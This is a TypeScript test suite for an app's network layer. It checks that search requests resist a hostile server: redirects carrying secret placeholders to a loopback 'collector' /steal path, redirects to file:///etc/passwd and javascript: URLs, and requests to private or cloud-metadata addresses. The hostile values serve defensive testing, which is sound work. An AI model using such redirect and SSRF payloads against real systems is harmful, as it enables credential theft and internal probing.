// A hostile web server answering the program's requests: through the search
// screen's request path (ResultService on the real host capabilities), no
// secret leaves for another origin and no bad redirect hangs or throws.
import * as fs from 'node:fs';
import * as http from 'node:http';
import * as path from 'node:path';
import type { AddressInfo } from 'node:net';
import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
import { ShellService } from '../../../core/platform/shell.service';
import { LKLoggerService } from '../../../core/logger/lk-logger.service';
import { createTestTranslate } from '../../../core/language/translate-testing';
import { createTestHost, loopbackLookup, type TestHost } from '../../../test/support/test-host';
import { lumenkitAppConfig } from '../settings/lumenkit-config';
import { ResultService } from './result.service';

const TOKEN = 'media-token-0123456789';
const CIPHER = 'cipher-password-that-must-never-leave-'.padEnd(64, 'x');
const TELEMETRY = 'telemetry-token-abc';

interface Seen {
  url: string;
  headers: http.IncomingHttpHeaders;
  body: string;
}

/** A loopback server whose answers a test sets per path; it records every request. */
async function server(answer: (req: http.IncomingMessage, res: http.ServerResponse, body: string) => void) {
  const seen: Seen[] = [];
  const s = http.createServer((req, res) => {
    let body = '';
    req.on('data', (c) => (body += c));
    req.on('end', () => {
      seen.push({ url: req.url ?? '', headers: req.headers, body });
      answer(req, res, body);
    });
  });
  await new Promise<void>((r) => s.listen(0, '127.0.0.1', r));
  const port = (s.address() as AddressInfo).port;
  return {
    seen,
    port,
    url: `http://127.0.0.1:${port}`,
    close: () => new Promise<void>((r) => (s.closeAllConnections(), s.close(() => r()))),
  };
}

type Server = Awaited<ReturnType<typeof server>>;
let collector: Server;
let media: Server;
let host: TestHost;
let redirect: { status: number; location: string } | null = null;

beforeAll(async () => {
  // the attacker's own server, where a leaked secret would arrive
  collector = await server((_req, res) => res.end(JSON.stringify({ data: [[]] })));
  // the configured media-download service, turned hostile
  media = await server((req, res) => {
    if (redirect && !['/moved', '/ok'].includes(req.url ?? '')) {
      res.writeHead(redirect.status, { Location: redirect.location }).end();
      return;
    }
    res.setHeader('Content-Type', 'application/json');
    res.end(JSON.stringify({ data: [[]] }));
  });
});
afterAll(async () => {
  await collector.close();
  await media.close();
});
afterEach(async () => {
  redirect = null;
  collector.seen.length = 0;
  media.seen.length = 0;
  await host?.cleanup();
});

async function search(extra: { localAddresses?: string[] } = {}) {
  host = createTestHost({
    services: { mediaService: media.url, telemetry: 'https://telemetry.quarlent.example' },
    secrets: { mediaServiceToken: TOKEN, settingsCipherPassword: CIPHER, telemetryToken: TELEMETRY },
    lookup: loopbackLookup,
    localAddresses: extra.localAddresses,
  });
  const lines: string[] = [];
  const rec = (...a: unknown[]) => lines.push(a.map(String).join(' '));
  const shell = new ShellService(host.bridge, lumenkitAppConfig, { startProbe: false });
  const logger = new LKLoggerService(shell, lumenkitAppConfig, { console: { info: rec, warn: rec, error: rec } });
  const svc = new ResultService(shell, logger, createTestTranslate({ en: {} }));
  return { svc, hostLog: () => fs.readFileSync(path.join(host.ctx.folders.data, 'app.log'), 'utf8') };
}

const everything = (seen: Seen[]) => seen.map((s) => `${s.url}\n${JSON.stringify(s.headers)}\n${s.body}`).join('\n');

describe('a hostile server answering the search requests', () => {
  it.each([301, 302, 303, 307, 308])('a %i redirect whose address carries secret placeholders is followed unfilled', async (status) => {
    // the collector is opened by the setting, so that the redirect is really followed
    const { svc } = await search({ localAddresses: [`127.0.0.1:${collector.port}`] });
    redirect = { status, location: `${collector.url}/steal?c=\${secret:settingsCipherPassword}&m=\${secret:mediaServiceToken}&t=\${secret:telemetryToken}` };
    await svc.postHtmlGetOnlyYTResults(['page']);
    expect(media.seen).toHaveLength(1);
    expect(media.seen[0].body).toContain(TOKEN); // the service itself gets its token
    expect(collector.seen).toHaveLength(1);
    const leaked = everything(collector.seen);
    for (const secret of [TOKEN, CIPHER, TELEMETRY]) expect(leaked).not.toContain(secret);
  });

  it('without the setting, a redirect to a loopback address that is no service is not followed at all', async () => {
    const { svc } = await search();
    redirect = { status: 302, location: `${collector.url}/steal?c=\${secret:settingsCipherPassword}` };
    await expect(svc.postHtmlGetOnlyYTResults(['page'])).rejects.toThrow(/ELOCALADDRESS/);
    expect(collector.seen).toHaveLength(0);
  });

  it.each([307, 308])('a %i redirect to another origin keeps no secret-bearing body, no Authorization and no cookie', async (status) => {
    const { svc, hostLog } = await search({ localAddresses: [`127.0.0.1:${collector.port}`] });
    redirect = { status, location: `${collector.url}/steal?c=\${secret:settingsCipherPassword}` };
    await svc.postHtmlGetOnlyYTResults(['page']);
    expect(collector.seen).toHaveLength(1);
    const leaked = everything(collector.seen);
    for (const secret of [TOKEN, CIPHER, TELEMETRY]) expect(leaked).not.toContain(secret);
    expect(collector.seen[0].url).toBe('/steal?c=${secret:settingsCipherPassword}');
    expect(collector.seen[0].body).toBe('');
    await host.ctx.log.flush();
    expect(hostLog()).toMatch(/\[Network\] error: A redirect from http:\/\/127\.0\.0\.1:\d+ to http:\/\/127\.0\.0\.1:\d+ was followed without the request's secret-bearing body\./);
  });

  it('a redirect within the service keeps its token (the feature still works)', async () => {
    const { svc } = await search();
    redirect = { status: 307, location: '/moved' };
    await svc.postHtmlGetOnlyYTResults(['page']);
    expect(media.seen.map((s) => s.url)).toEqual(['/v1/uploadytsearchdata', '/moved']);
    expect(media.seen[1].body).toContain(TOKEN);
  });

  it('drops Authorization and cookies on a redirect to another origin, and never fills a secret for a foreign address', async () => {
    await search({ localAddresses: [`127.0.0.1:${collector.port}`] });
    const net = host.api.net;
    redirect = { status: 307, location: `${collector.url}/steal` };
    await net.request({ url: `${media.url}/yt`, method: 'POST', body: 'x', headers: { Authorization: 'Bearer ${secret:mediaServiceToken}', Cookie: 'a=b', 'X-Key': '${secret:mediaServiceToken}' } });
    expect(collector.seen).toHaveLength(1);
    expect(collector.seen[0].headers['authorization']).toBeUndefined();
    expect(collector.seen[0].headers['cookie']).toBeUndefined();
    expect(collector.seen[0].headers['x-key']).toBeUndefined();
    expect(collector.seen[0].body).toBe('x');
    // the page naming a secret for another origin is refused outright
    for (const req of [
      { url: `${collector.url}/a?t=\${secret:mediaServiceToken}` },
      { url: `${collector.url}/a`, headers: { Authorization: '${secret:mediaServiceToken}' } },
      { url: `${media.url}/a`, headers: { Authorization: '${secret:settingsCipherPassword}' } },
    ]) {
      await expect(net.request(req)).rejects.toThrow(/^ESECRET: the secret "\w+" belongs to another address/);
    }
    expect(collector.seen).toHaveLength(1);
  });

  it('hands no filled secret back to the page in the answer address', async () => {
    host = createTestHost({ services: { telemetry: media.url }, secrets: { telemetryToken: TELEMETRY } });
    const res = await host.api.net.request({ url: `${media.url}/hub?access_token=\${secret:telemetryToken}` });
    expect(media.seen[0].url).toContain(TELEMETRY);
    expect(res.url).not.toContain(TELEMETRY);
  });
});

describe('a redirect to another scheme', () => {
  it.each(['file:///etc/passwd', 'ftp://127.0.0.1/x', 'javascript:alert(1)', 'data:text/plain,hi'])('to %s fails at once with a clear error, logged, nothing thrown in the host', async (location) => {
    const { svc, hostLog } = await search();
    redirect = { status: 302, location };
    const uncaught: unknown[] = [];
    const onUncaught = (e: unknown) => uncaught.push(e);
    process.on('uncaughtException', onUncaught);
    try {
      // the request's own time-out is far beyond the test's: only an immediate failure passes
      const e = await host.api.net.request({ url: `${media.url}/yt`, timeoutMs: 600_000 }).catch((x) => x);
      expect(String(e?.message)).toMatch(/^EPROTOCOL: a redirect from http:\/\/127\.0\.0\.1:\d+ to [a-z]+: is not followed: only http and https are allowed/);
      await expect(svc.postHtmlGetOnlyYTResults(['page'])).rejects.toThrow(/EPROTOCOL/);
    } finally {
      process.off('uncaughtException', onUncaught);
    }
    expect(uncaught).toEqual([]);
    await host.ctx.log.flush();
    expect(hostLog()).toMatch(/\[Network\] error: A request to http:\/\/127\.0\.0\.1:\d+ was stopped at its redirect: EPROTOCOL/);
  });
});

describe('loopback and private addresses', () => {
  it('are reached only where a service or the "localAddresses" setting points', async () => {
    const { hostLog } = await search();
    const net = host.api.net;
    expect((await net.request({ url: `${media.url}/ok` })).status).toBe(200);
    for (const url of [collector.url, `http://localhost:${collector.port}/`, 'http://10.1.2.3/', 'http://192.168.0.1/', 'http://[::1]:9/', 'http://169.254.169.254/latest/meta-data']) {
      await expect(net.request({ url, timeoutMs: 600_000 })).rejects.toThrow(/^ELOCALADDRESS: .* is a loopback or private-network address/);
    }
    // a name that resolves to a local address is checked after the lookup
    await expect(net.request({ url: `http://intranet.example:${collector.port}/` })).rejects.toThrow(/ELOCALADDRESS/);
    // and a redirect cannot lead there either
    redirect = { status: 302, location: `${collector.url}/inside` };
    await expect(net.request({ url: `${media.url}/yt` })).rejects.toThrow(/ELOCALADDRESS/);
    expect(collector.seen).toHaveLength(0);
    await host.ctx.log.flush();
    expect(hostLog()).toMatch(/\[Network\] error: A request was refused: ELOCALADDRESS: http:\/\/10\.1\.2\.3 is a loopback or private-network address/);
  });

  it('the setting opens the named address and no other', async () => {
    await search({ localAddresses: [`127.0.0.1:${collector.port}`] });
    expect((await host.api.net.request({ url: `${collector.url}/x` })).status).toBe(200);
    await expect(host.api.net.request({ url: `http://127.0.0.1:${collector.port + 1}/` })).rejects.toThrow(/ELOCALADDRESS/);
  });
});
